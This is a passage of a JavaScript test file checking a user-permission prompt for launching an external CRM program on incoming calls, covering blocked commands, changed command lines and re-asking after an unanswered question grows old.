  // A block holds while the rule stays in place. Replacing the rule with a URL and then saving the
  // command again counts as a new command, so the user can change their mind that way.
  it('a blocked program never starts and runs ask nothing; saving it anew asks again', async () => {
    saveRules([command('/usr/bin/crm-app {callid}')])
    answer('block')
    await call('first')
    expect(launched).toEqual([])
    expect(questions()).toHaveLength(1)
    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/' }])
    saveRules([command('/usr/bin/crm-app {callid}')])
    expect(questions()).toHaveLength(2)
    answer('allow')
    await call('second')
    expect(launched).toEqual([{ program: '/usr/bin/crm-app', args: ['second'] }])
  })

  it('a changed program line is asked about anew', async () => {
    saveRules([command('/usr/bin/crm-app {callid}')])
    answer('allow')
    // Permission belongs to the entire command line, not to the program alone, so adding --all to
    // an allowed program needs a fresh answer.
    saveRules([command('/usr/bin/crm-app --all {callid}')])
    await call('first')
    expect(launched).toEqual([])
    expect(notices().at(-1)).toBe(asked('/usr/bin/crm-app --all {callid}'))
  })

  it('a question nobody answers is asked again once it is old', async () => {
    // Only Date is faked. Real timers and promises keep running, so the awaited calls still finish
    // while the clock is moved by hand.
    vi.useFakeTimers({ toFake: ['Date'] })
    try {
      saveRules([command('/usr/bin/crm-app {callid}')])
      await call('first')
      expect(questions()).toHaveLength(1)
      // Three minutes, 180,000 ms, is past the age at which a question counts as old. The next
      // call closes it and asks again, and the answer then starts the second call, not the first.
      vi.setSystemTime(Date.now() + 3 * 60_000)
      await call('second')
      expect(questions()).toHaveLength(2)
      expect(questions()[0]!.closed).toBe(true)
      answer('allow')
      expect(launched).toEqual([{ program: '/usr/bin/crm-app', args: ['second'] }])
    } finally {
      // restoreAllMocks in afterEach does not bring the clock back, so it is done here even when
      // an expectation fails.
      vi.useRealTimers()
    }
  })
})
